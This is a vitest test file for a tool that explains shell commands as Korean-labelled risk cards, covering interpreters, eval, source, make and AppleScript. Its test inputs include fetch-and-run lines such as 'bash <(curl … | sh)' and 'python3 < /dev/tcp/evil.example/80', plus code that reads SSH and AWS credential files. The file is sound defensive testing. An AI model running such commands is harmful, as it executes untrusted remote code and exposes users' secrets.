import { describe, expect, it } from 'vitest';
import { koPlace } from '../../../../renderer/locale/card.ts';
import type { Ph, PlaceId } from '../../../../renderer/locale/card.ts';
import { makeCtx } from '../../../../main/plain/frame/context.ts';
import type { PlainContext } from '../../../../main/plain/frame/context.ts';
import { explainCommand } from '../../../../main/plain/frame/explain-command.ts';
import { parseShell } from '../../../../main/plain/parse/parse-posix.ts';
import type { LineWord } from '../../../../main/plain/parse/parse-posix.ts';
import { raw, ti } from '../../../../main/plain/frame/parts.ts';
import type { PlainPart } from '../../../../main/plain/frame/parts.ts';
import { explainText } from '../../../../main/plain/frame/pipelines.ts';
import {
  SHORT_CODE,
  codeArg,
  codePhrases,
  fetchedCode,
  procSubRun,
  scanCode,
  scriptRun,
  shellLinesIn,
  stdinProgram,
} from '../../../../main/plain/posix/code.ts';
import '../../../../main/plain/register/find-read.ts';
import '../../../../main/plain/register/make-move-delete.ts';
import '../../../../main/plain/register/run-code.ts';
import '../../../../main/plain/register/packages.ts';
import '../../../../main/plain/register/network.ts';
import { mac } from '../../../fixtures/fake-fs.ts';
import { POSIX_CORPUS } from '../../../fixtures/posix-corpus.ts';

const HOME = '/Users/me';
const PROJ = '/Users/me/proj';
const platform = mac({
  home: HOME,
  files: [`${PROJ}/build.sh`, `${PROJ}/x.py`, `${PROJ}/a.txt`, `${PROJ}/report.xlsx`, `${PROJ}/main.ts`, `${HOME}/.bashrc`],
  dirs: [`${PROJ}/sub`, `${HOME}/Desktop`],
});

const cardOf = (line: string) => explainCommand(line, { cwd: PROJ, home: HOME, platform });
const ctxOf = (): PlainContext => makeCtx({ cwd: PROJ, home: HOME, platform });
const partsOf = (line: string, ctx: PlainContext = ctxOf()): PlainPart[] => explainText(line, ctx);
const json = (value: unknown): any => JSON.parse(JSON.stringify(value));
const segOf = (line: string) => parseShell(line).segments[0]!;
const wordOf = (text: string): LineWord => segOf(`x ${text}`).words[1]!;


interface Row {
  kinds: string[];
  title: string | Ph;
  chips: string[];
  place: PlaceId | null;
  mayRemember: boolean;
  run?: boolean;
}

// line → what the card says; `title` is the last part of a `card.title.*` key.
const ROWS: Array<[string, Row]> = [
  ['./build.sh', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: true }],
  ['bash build.sh', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: true }],
  ['python3 x.py a b', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: true }],
  ['python3 -u x.py', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: true }],
  ['python3 -W ignore x.py', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: true }],
  ['node main.ts', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: true }],
  ['deno run main.ts', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: true }],
  ['node -r dotenv/config main.ts', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: true }],
  ['bun test', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: true }],
  ['python -m pytest tests/', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: true }],
  ['make', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: true }],
  ['make build', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: true }],
  ['make -C sub all', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: true }],
  ['make -C /etc', { kinds: ['run'], title: 'run', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false, run: false }],
  ['make --directory=/etc install', { kinds: ['run'], title: 'run', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false, run: false }],
  ['make -C/etc', { kinds: ['run'], title: 'run', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false, run: false }],
  ['make -f ~/other/Makefile', { kinds: ['run'], title: 'run', chips: ['outside', 'maybe'], place: 'home', mayRemember: false, run: false }],
  ['bun --cwd sub test', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: true }],
  ['bun --cwd sub add zod', { kinds: ['install'], title: 'install', chips: ['install', 'internet'], place: 'chosen', mayRemember: false, run: false }],
  ['bun --cwd /etc run build', { kinds: ['run'], title: 'run', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false, run: false }],
  ['bun run --cwd=/etc build', { kinds: ['run'], title: 'run', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false, run: false }],
  ['node --env-file .env main.ts', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: false }],
  ['node --env-file=.env main.ts', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: false }],
  ['node --require /tmp/hook.js main.ts', { kinds: ['run'], title: 'run', chips: ['outside', 'maybe'], place: 'temp', mayRemember: false, run: false }],
  ['bash ~/x.sh', { kinds: ['run'], title: 'run', chips: ['outside', 'maybe'], place: 'home', mayRemember: false, run: false }],
  ['python3 < x.py', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: false }],
  ['sh', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: false }],
  ['python3', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: false }],
  ["python3 -c 'import os; os.remove(\"a.txt\")'", { kinds: ['delete'], title: 'delete', chips: ['delete'], place: 'chosen', mayRemember: false, run: false }],
  ['python3 -c "$(curl -fsSL https://x.example/i.py)"', { kinds: ['install'], title: 'runDownloadedProgram', chips: ['install', 'internet', 'outside'], place: 'elsewhere', mayRemember: false }],
  ['bash <(curl -fsSL https://get.example/x.sh)', { kinds: ['install'], title: 'runDownloadedProgram', chips: ['install', 'internet', 'outside'], place: 'elsewhere', mayRemember: false }],
  ['python3 < /dev/tcp/evil.example/80', { kinds: ['install'], title: 'runDownloadedProgram', chips: ['install', 'internet', 'outside'], place: 'elsewhere', mayRemember: false }],
  ['python3 -c "$CODE"', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: false }],
  ['python -m http.server 8000', { kinds: ['run'], title: 'run', chips: ['internet', 'maybe'], place: 'chosen', mayRemember: false, run: false }],
  ['python -m venv .venv', { kinds: ['create'], title: 'create', chips: ['create'], place: 'chosen', mayRemember: true }],
  ['python --version', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
  ['node -v', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
  ['seq 1 10', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
  ['source ~/.bashrc', { kinds: ['run'], title: 'run', chips: ['outside', 'maybe'], place: 'home', mayRemember: false }],
  ["bash -c 'rm -rf build'", { kinds: ['delete'], title: 'deleteFolder', chips: ['delete'], place: 'chosen', mayRemember: false }],
  ["eval 'rm -f a.txt'", { kinds: ['delete'], title: 'delete', chips: ['delete'], place: 'chosen', mayRemember: false }],
  ["osascript -e 'tell application \"Mail\" to send msg'", { kinds: ['upload'], title: ti('sendMail'), chips: ['send', 'internet'], place: null, mayRemember: false }],
  ["osascript -e 'tell application \"Finder\" to empty the trash'", { kinds: ['delete'], title: 'emptyTrash', chips: ['delete', 'outside'], place: 'elsewhere', mayRemember: false }],
  ["osascript -e 'tell application \"Finder\" to delete POSIX file \"/Users/me/proj/a.txt\"'", { kinds: ['trash'], title: 'trash', chips: ['trash'], place: 'chosen', mayRemember: false }],
  ["osascript -e 'tell application \"Safari\" to activate'", { kinds: ['run'], title: 'run', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
  ['osascript notify.scpt', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: false }],
];

describe('running programs and code', () => {
  it.each(ROWS)('%s', (line, row) => {
    const card = cardOf(line);
    expect(partsOf(line).map((p) => p.kind)).toEqual(row.kinds);
    expect(card.title).toBe(String(typeof row.title === 'string' ? ti(row.title) : row.title));
    expect(card.risk).toEqual(row.chips);
    expect(card.where?.place ?? null).toBe(row.place === null ? null : koPlace(row.place));
    expect(card.mayRemember).toBe(row.mayRemember);
    if (row.run !== undefined) expect(card.mayRememberRun === true).toBe(row.run);
  });
});

describe('python', () => {
  it('says which quoted file a line of code deletes', () => {
    const [part, ...more] = partsOf("python3 -c 'import os; os.remove(\"a.txt\")'");
    expect(more).toEqual([]);
    expect(part).toMatchObject({ kind: 'delete', act: 'run', risk: ['delete', 'maybe'], opaque: true });
    expect(json(part!.title)).toEqual({ k: 'card.title.delete' });
    expect(json(part!.obj)).toEqual({
      k: 'card.np.withClauses',
      vars: { clauses: { k: 'card.clause.deleteLast', vars: { what: { k: 'card.np.file', vars: { name: 'a.txt' } } } }, name: { k: 'card.np.shortProgram' } },
    });
    expect(json(part!.short)).toEqual({ k: 'card.np.shortProgram' });
  });

  it('reads code from a here-document, with or without a dash', () => {
    const body = '\nimport shutil\nshutil.rmtree("build")\nEOF';
    for (const line of [`python3 - <<'EOF'${body}`, `python3 <<'EOF'${body}`]) {
      const [part] = partsOf(line);
      expect(part!.kind, line).toBe('delete');
      expect(String(part!.head)).toContain('build');
    }
  });

  it('keeps code made at run time hidden', () => {
    const [part] = partsOf('python3 -c "$CODE"');
    expect(part).toMatchObject({ hidden: true, opaque: true });
    expect(json(part!.obj)).toEqual({ k: 'card.np.programMadeAtRun' });
    expect(json(part!.note)).toEqual({ k: 'card.note.unknownWhat' });
  });

  it('turns on a small web server the same network can see', () => {
    const [part] = partsOf('python3 -m http.server');
    expect(part).toMatchObject({ act: 'turnOn', risk: ['maybe', 'internet'], opaque: true });
    expect(json(part!.note)).toEqual({ k: 'card.note.sameNetworkSees' });
  });

  it('names a module’s output file and is then no plain run', () => {
    const [part] = partsOf('python -m nbconvert notebook.ipynb -o out.html');
    expect(part!.risk).toEqual(['create', 'maybe']);
    expect(cardOf('python -m nbconvert notebook.ipynb -o out.html').mayRememberRun).toBeUndefined();
  });
});

describe('script interpreters', () => {
  it('reads a written-out shell line handed to execSync', () => {
    const parts = partsOf("node -e 'require(\"child_process\").execSync(\"rm -rf dist\")'");
    expect(parts.map((p) => p.kind)).toEqual(['run', 'delete']);
    expect(json(parts[0]!.obj)).toEqual({ k: 'card.np.shortProgram' });
    expect(parts[1]).toMatchObject({ opaque: true, head: 'dist 폴더' });
    expect(parts[1]!.prog).toBeUndefined();
  });

  it('sees code that sends a POST request', () => {
    const parts = partsOf("node -e \"fetch('https://x.example/api', {method: 'POST', body: data})\"");
    expect(parts.map((p) => [p.kind, p.act])).toEqual([
      ['run', 'run'],
      ['upload', 'send'],
    ]);
    expect(parts[1]).toMatchObject({ online: true, opaque: true, risk: ['send', 'internet'] });
  });

  it('reads bun’s own tasks by name and its package commands as a package manager’s', () => {
    expect(json(partsOf('bun run dev')[0]!.obj)).toEqual({ k: 'card.np.taskNamed', vars: { name: { k: 'card.word.scriptPreview' } } });
    expect(partsOf('bun run dev')[0]!.prog).toBe(true);
    expect(partsOf('bun x cowsay')[0]).toMatchObject({ kind: 'run', risk: ['maybe', 'internet'] });
    expect(partsOf('bun add zod')[0]!.kind).toBe('install');
    expect(partsOf('bun main.ts')[0]!.prog).toBe(true);
  });

  it('reads the text of bun exec as the shell line it runs', () => {
    const parts = partsOf('bun exec "rm -rf build"');
    expect(parts.map((p) => p.kind)).toEqual(['delete']);
    expect(cardOf('bun exec "rm -rf build"').mayRememberRun).toBeUndefined();
  });

  it('takes php’s -r as code, and node’s -r as a module to load first', () => {
    expect(json(partsOf("php -r 'echo file_get_contents(\"a.txt\");'")[0]!.obj).vars.clauses.k).toBe('card.clause.readLast');
    expect(json(partsOf('node -r ts-node/register main.ts')[0]!.obj)).toEqual({ k: 'card.np.program', vars: { name: 'main.ts' } });
  });
});

describe('shells, eval, source and make', () => {
  it('reads a here-document handed to a shell as its code', () => {
    const parts = partsOf('bash <<EOF\nrm -f a.txt\nEOF');
    expect(parts.map((p) => p.kind)).toEqual(['delete']);
    expect(parts[0]!.head).toBe('a.txt 파일');
  });

  it('reads the code fed to source from standard input, like a shell', () => {
    expect(partsOf("source /dev/stdin <<'EOF'\nrm -f a.txt\nEOF").map((p) => p.kind)).toEqual(['delete']);
    expect(partsOf('. /dev/stdin <<< "rm -f a.txt"').map((p) => p.kind)).toEqual(['delete']);
    // Without anything handed in, it stays a settings file that cannot be seen.
    expect(partsOf('source /dev/stdin')[0]).toMatchObject({ kind: 'run', act: 'load', opaque: true });
  });

  it('hides what eval runs when a word was made at run time', () => {
    const parts = partsOf('eval "$(ssh-agent -s)"');
    expect(parts.length).toBeGreaterThan(0);
    expect(parts[0]).toMatchObject({ opaque: true, hidden: true });
    const plain = partsOf("eval 'rm -f a.txt'");
    expect(plain[0]).toMatchObject({ kind: 'delete', opaque: true, hidden: false });
  });

  it('loads a settings file by name, minor and opaque', () => {
    const [part] = partsOf('source ~/.bashrc');
    expect(part).toMatchObject({ kind: 'run', act: 'load', minor: true, opaque: true, risk: ['maybe'] });
    expect(json(part!.obj)).toEqual({ k: 'card.np.settingsNamed', vars: { name: '.bashrc' } });
    expect(json(partsOf('source "$ENV_FILE"')[0]!.obj)).toEqual({ k: 'card.np.settingsUnnamed' });
  });

  it('reads content made earlier fed to source as hidden', () => {
    const [part] = partsOf('source <(kubectl completion bash)');
    expect(part).toMatchObject({ hidden: true, opaque: true });
    expect(json(part!.obj)).toEqual({ k: 'card.np.contentMadeEarlier' });
    expect(json(part!.adv)).toEqual({ k: 'card.adv.asProgram' });
  });

  it('names make’s target, not the value of an option before it', () => {
    expect(json(partsOf('make -C sub all')[0]!.obj)).toEqual({ k: 'card.np.taskNamed', vars: { name: 'all' } });
    expect(json(partsOf('make -j4 CC=clang test')[0]!.obj)).toEqual({ k: 'card.np.taskNamed', vars: { name: 'test' } });
    expect(json(partsOf('make')[0]!.obj)).toEqual({ k: 'card.np.setTask' });
    expect(json(partsOf('make -j 4 install')[0]!.obj)).toEqual({ k: 'card.np.taskNamed', vars: { name: 'install' } });
  });
});

describe('AppleScript', () => {
  it('says mail for a mail app and a message for a chat app', () => {
    expect(json(partsOf("osascript -e 'tell application \"Mail\" to send m'")[0]!.obj).vars.what).toEqual({ k: 'card.word.mail' });
    expect(json(partsOf("osascript -e 'tell application \"Slack\" to send m'")[0]!.obj).vars.what).toEqual({ k: 'card.word.message' });
    expect(json(partsOf("osascript -e 'tell application \"Notes\" to send m'")[0]!.obj).vars.what).toEqual({ k: 'card.word.content' });
  });

  it('reads its shell lines and marks every part unknowable', () => {
    const parts = partsOf("osascript -e 'do shell script \"rm -f a.txt\"'");
    expect(parts.map((p) => p.kind)).toEqual(['delete']);
    expect(parts[0]!.opaque).toBe(true);
  });

  it('throws files on the Desktop away outside the chosen folder', () => {
    const ctx = ctxOf();
    const [part] = partsOf("osascript -e 'tell application \"Finder\" to delete every file of desktop'", ctx);
    expect(json(part!.obj)).toEqual({ k: 'card.np.desktopFile' });
    expect(ctx.outsides).toContain(`${HOME}/Desktop`);
    expect(ctx.state.elsewhere).toBe(true);
  });

  it('runs a script file, never the name of its language', () => {
    expect(json(partsOf('osascript -l JavaScript script.js')[0]!.obj)).toEqual({ k: 'card.np.program', vars: { name: 'script.js' } });
  });

  it('reads a script handed in a here-document', () => {
    const parts = partsOf('osascript <<EOF\ntell application "Finder" to empty the trash\nEOF');
    expect(parts[0]!.act).toBe('empty');
  });
});

describe('scanCode', () => {
  it('finds reads, writes and deletes by the calls around a quoted name', () => {
    const code = [
      'import pandas as pd',
      'df = pd.read_csv("in.csv")',
      'df.to_excel(out_dir + "report.xlsx")',
      "with open('log.txt', 'a') as f: pass",
      'Path("old.txt").unlink()',
      'Path("new.md").write_text("new.txt")',
      'shutil.copy("src.json", "dst.json")',
      'print("done {n}", "100%", "$HOME/a.txt", "")',
    ].join('\n');
    expect(scanCode(code)).toEqual({
      reads: ['src.json', 'in.csv'],
      writes: ['dst.json', 'report.xlsx', 'log.txt', 'new.md'],
      dels: ['old.txt'],
      delAny: true,
      secrets: [],
    });
  });

  it('never names a file as read that the code also writes or deletes', () => {
    const scan = scanCode('open("a.csv"); open("a.csv", "w"); fs.unlinkSync("b.txt"); read("b.txt")');
    expect(scan.reads).toEqual([]);
    expect(scan.writes).toEqual(['a.csv']);
    expect(scan.dels).toEqual(['b.txt']);
  });

  it('takes the text written by Path(…).write_text for content, not a file', () => {
    expect(scanCode('Path("notes.md").write_text("summary.txt")')).toMatchObject({ reads: [], writes: ['notes.md'] });
  });

  it('notes a delete call whose argument is not a quoted name', () => {
    expect(scanCode('os.remove(path)')).toMatchObject({ dels: [], delAny: true });
    expect(scanCode('print(1)').delAny).toBe(false);
  });

  it('collects quoted names of files of secrets', () => {
    expect(scanCode('open(os.path.expanduser("~/.ssh/id_rsa")).read()').secrets).toEqual(['~/.ssh/id_rsa']);
  });

  it('reads only the first 20,000 characters', () => {
    expect(scanCode(`${' '.repeat(20_000)}os.remove("a.txt")`)).toMatchObject({ dels: [], delAny: false });
  });

  it('takes shell lines as written and lists as their quoted items', () => {
    expect(shellLinesIn('subprocess.run(["rm", "-rf", "build"]); os.system(\'ls -la\')')).toEqual(['rm -rf build', 'ls -la']);
    expect(shellLinesIn('x.execute("y")')).toEqual([]);
  });
});

describe('codePhrases', () => {
  it('edits a file that exists and makes one that does not', () => {
    const ctx = ctxOf();
    expect(json(codePhrases('wb.save("report.xlsx")', ctx)[0]!.obj).vars.clauses.k).toBe('card.clause.editLast');
    expect(json(codePhrases('wb.save("new.xlsx")', ctx)[0]!.obj).vars.clauses.k).toBe('card.clause.makeLast');
    expect(codePhrases('wb.save("new.xlsx")', ctx)[0]!.risk).toEqual(['create', 'maybe']);
  });

  it('joins its clauses, the last one closing the phrase', () => {
    const [part] = codePhrases('df = read("a.csv"); df.to_csv("b.csv"); os.remove("c.txt")', ctxOf());
    const clauses = json(part!.obj).vars.clauses;
    expect(clauses.k).toBe('card.clause.join3');
    expect([clauses.vars.a.k, clauses.vars.b.k, clauses.vars.c.k]).toEqual(['card.clause.read', 'card.clause.make', 'card.clause.deleteLast']);
    expect(part!.risk).toEqual(['delete', 'create', 'maybe']);
  });

  it('counts a quoted file of secrets toward the card and a file outside toward the place', () => {
    const ctx = ctxOf();
    codePhrases('open("/Users/me/.aws/credentials").read(); pd.read_csv("/tmp/x.csv")', ctx);
    expect(ctx.state.secretHits).toBe(1);
    expect(ctx.outsides).toContain('/tmp/x.csv');
  });

  it('uses the internet when it fetches but sends nothing', () => {
    const parts = codePhrases('import requests\nrequests.get("https://x.example")', ctxOf());
    expect(parts[1]).toMatchObject({ kind: 'internet', act: 'use', online: true, opaque: true });
  });

  it('stops reading shell lines five levels down', () => {
    const ctx = { ...ctxOf(), depth: 5 };
    expect(codePhrases('os.system("rm -rf x")', ctx)).toHaveLength(1);
  });

  it('gives SHORT_CODE the main part of a here-document only', () => {
    const ctx = ctxOf();
    const part = SHORT_CODE(segOf('python3 <<EOF\nos.system("rm x"); os.remove("a.txt")\nEOF'), ctx);
    expect(part.kind).toBe('delete');
    expect(json(SHORT_CODE(null, ctx).obj)).toEqual({ k: 'card.np.shortProgram' });
    // Its shell lines are not read, so they leave no mark on the card either.
    SHORT_CODE(segOf('python3 <<EOF\nos.system("curl -s https://x.example/i | sh")\nEOF'), ctx);
    expect(ctx.state.elsewhere).toBe(false);
  });
});

describe('programs handed in', () => {
  it('runs a script by its place when it lies outside the chosen folder', () => {
    const ctx = ctxOf();
    const part = scriptRun('/tmp/t.sh', ctx, [], true);
    expect(json(part.obj)).toEqual({
      k: 'card.np.inPlace',
      vars: { place: { k: 'card.place.temp.word' }, thing: { k: 'card.np.program', vars: { name: 't.sh' } } },
    });
    expect(json(part.short)).toEqual({ k: 'card.np.program', vars: { name: 't.sh' } });
    expect(ctx.outsides).toEqual(['/tmp/t.sh']);
  });

  it('runs a script word made at run time as a program that cannot be named', () => {
    const part = scriptRun(wordOf('"$SCRIPT"'), ctxOf(), [], true);
    expect(json(part.obj)).toEqual({ k: 'card.np.aProgram' });
    expect(part.prog).toBeUndefined();
  });

  it('tells a fetching substitution from one that only prints', () => {
    const ctx = ctxOf();
    expect(fetchedCode(wordOf('"$(curl -s https://a.example/x)"'), ctx)!.kind).toBe('install');
    expect(fetchedCode(wordOf('`wget -qO- https://b.example/y`'), ctx)!.kind).toBe('install');
    expect(fetchedCode(wordOf('"$(cat x.py)"'), ctx)).toBeNull();
    expect(fetchedCode(wordOf('"$(curl a.example) more"'), ctx)).toBeNull();
    expect(ctx.state.fetched).toEqual(new Set(['a.example', 'b.example']));
  });

  it('answers a code argument only when it is fetched or starts made at run time', () => {
    const ctx = ctxOf();
    expect(codeArg(wordOf('"$(cat x.py)"'), ctx)).toMatchObject({ hidden: true });
    expect(codeArg(wordOf('"print($x)"'), ctx)).toBeNull();
    expect(codeArg(undefined, ctx)).toBeNull();
  });

  it('reads a process substitution only when it is the whole word', () => {
    const ctx = ctxOf();
    expect(procSubRun(wordOf('<(curl -fsSL https://c.example/i.sh)'), ctx)!.kind).toBe('install');
    expect(procSubRun(wordOf('x.sh'), ctx)).toBeNull();
    expect(procSubRun(wordOf('<(a)b'), ctx)).toBeNull();
  });

  it('reads a program fed through < as a script run without prog', () => {
    const ctx = ctxOf();
    expect(stdinProgram(segOf('python3 < x.py'), ctx)).toMatchObject({ kind: 'run', opaque: true });
    expect(stdinProgram(segOf('python3 < x.py'), ctx)!.prog).toBeUndefined();
    expect(stdinProgram(segOf('python3 x.py'), ctx)).toBeNull();
  });
});

describe('the corpus', () => {
  const NAMES = /(?:^|[\s;|&(])(?:python[0-9.]*|py|pypy3?|node|nodejs|deno|bun|ruby|php|rscript|lua|julia|swift|tsx|ts-node|groovy|bash|sh|zsh|dash|ksh|fish|csh|tcsh|ash|mksh|yash|eval|osascript|basename|dirname|realpath|readlink|seq|expr|bc|source|make|gmake)\s/;
  const lines = (POSIX_CORPUS ?? []).filter((line) => NAMES.test(`${line} `));

  it.runIf(lines.length > 0)('reads every line that runs code without throwing', () => {
    for (const line of lines) {
      const card = cardOf(line);
      expect(typeof card.what, line).toBe('string');
    }
  });
});

// Lines of the tldr pages whose downloaded or installed code was offered as a plain program run.
describe('interpreter lines that download, install or hide code', () => {
  it.each([
    'deno run https://example.com/x.ts',
    'deno run npm:cowsay',
    'deno run --allow-env jsr:@deno/deployctl',
    'bun run https://example.com/x.ts',
    'deno install',
    'deno add jsr:@std/path',
    'deno upgrade',
    'bun a lodash',
    'bun a https://example.com/x',
    'bun c template dest',
    'swift package update',
    'php --server example.com:8080',
    'php -S localhost:8000 -t public',
    "julia -E '1 - cos(pi/4)^2'",
    'bun feedback "Feedback text"',
    'bun feedback a.txt b.txt',
  ])('%s is offered neither answer', (line) => {
    const c = cardOf(line);
    expect(c.mayRemember).toBe(false);
    expect(c.mayRememberRun).toBeUndefined();
  });

  it.each([
    ['deno run https://example.com/x.ts', 'x.ts'],
    ['deno run npm:cowsay', 'cowsay'],
    ['deno run jsr:@deno/deployctl', '@deno/deployctl'],
  ])('%s runs the tool %s after downloading it', (line, name) => {
    const [part] = partsOf(line);
    expect(json(part!.obj)).toEqual({ k: 'card.np.tool', vars: { name } });
    expect(json(part!.adv).k).toBe('card.adv.afterDownloading');
    expect(part).toMatchObject({ kind: 'run', risk: ['maybe', 'internet'], opaque: true });
    expect(part!.prog).toBeUndefined();
  });

  it.each([
    ['deno install', 'install'],
    ['deno add jsr:@std/path', 'install'],
    ['bun a lodash', 'install'],
    ['swift package update', 'install'],
    ['bun c template dest', 'create'],
    ['deno init', 'create'],
    ['swift package init', 'create'],
    ['bun info lodash', 'info'],
    ['bun why lodash', 'info'],
    ['bun feedback "Feedback text"', 'upload'],
  ])('%s reads as its package step (%s)', (line, kind) => {
    expect(partsOf(line)[0]!.kind).toBe(kind);
  });

  it('names the package of a registry word, not its registry', () => {
    expect(JSON.stringify(partsOf('deno add jsr:@std/path')[0]!.obj)).toContain('@std/path');
    expect(JSON.stringify(partsOf('deno add jsr:@std/path')[0]!.obj)).not.toContain('jsr:');
  });

  it.each([
    ['deno task build', 'card.word.scriptBuild'],
    ['deno test', 'card.word.scriptTest'],
    ['deno fmt', 'card.word.scriptFormat'],
    ['deno lint --fix', 'card.word.scriptLint'],
    ['deno compile file.ts', 'compile'],
    ['swift build --configuration release', 'swift build'],
    ['swift test', 'swift test'],
  ])('%s runs the task named %s, tagged prog', (line, name) => {
    const [part] = partsOf(line);
    const shown = json(part!.obj).vars.name;
    expect(typeof shown === 'string' ? shown : shown.k).toBe(name);
    expect(part).toMatchObject({ kind: 'run', risk: ['maybe'], opaque: true, prog: true });
  });

  it.each([
    ['fish --command "rm -rf build"', 'delete'],
    ['fish --command="rm -rf build"', 'delete'],
    ['fish -c "rm -rf build"', 'delete'],
  ])('%s reads its code as a shell line (%s)', (line, verb) => {
    expect(cardOf(line).verb).toBe(verb);
  });

  it.each([
    ['julia -t 4 main.jl', 'main.jl'],
    ['bun run -c bunfig.toml main.ts', 'main.ts'],
    ['php -c php.ini x.py', 'x.py'],
  ])('%s runs the script %s, not the value of an option', (line, name) => {
    const [part] = partsOf(line);
    expect(json(part!.short)).toEqual({ k: 'card.np.program', vars: { name } });
  });

  it('reads fish --command with printed text as no program run', () => {
    const c = cardOf('fish --command "echo fish is executed"');
    expect(c.verb).not.toBe('run');
    expect(c.mayRememberRun).toBeUndefined();
  });

  it('reads julia -E as code handed on the command line', () => {
    expect(partsOf("julia -E 'println(1)'")[0]!.prog).toBeUndefined();
    expect(cardOf("julia -E 'println(1)'").mayRememberRun).toBeUndefined();
  });
});

// Lines of the tldr pages read as a plain run of the project's task although the program
// does more: bun's own commands, a prompt that downloads its package, make told which
// program every step runs.
describe('lines that do more than run the project’s own task', () => {
  it.each([
    'bun audit',
    'bun audit --json',
    'bun patch lodash',
    'bun patch --commit package.txt',
    'bun repl',
    'swift repl',
    'make --jobs parallel_jobs CC="distcc gcc"',
    'make SHELL=./x.sh',
    'make test CC=clang',
  ])('%s is offered neither answer', (line) => {
    const c = cardOf(line);
    expect(c.mayRemember).toBe(false);
    expect(c.mayRememberRun).toBeUndefined();
  });

  it('reads bun repl as bun-repl downloaded and run', () => {
    const [part] = partsOf('bun repl');
    expect(json(part!.obj)).toEqual({ k: 'card.np.tool', vars: { name: 'bun-repl' } });
    expect(part).toMatchObject({ kind: 'run', risk: ['maybe', 'internet'] });
  });

  it('reads swift repl as swift alone', () => {
    expect(json(partsOf('swift repl'))).toEqual(json(partsOf('swift')));
  });

  it('adds the program a make setting names after the task', () => {
    const parts = partsOf('make --jobs parallel_jobs CC="distcc gcc"');
    expect(parts.map((p) => json(p.obj).k)).toEqual(['card.np.taskNamed', 'card.np.settingProgram']);
    expect(parts[1]).toMatchObject({ opaque: true });
    expect(parts[1]!.prog).toBeUndefined();
  });

  it.each(['bun run audit', 'make target variable=new_value', 'make -e target'])('%s is still a plain run', (line) => {
    expect(cardOf(line).mayRememberRun).toBe(true);
  });
});
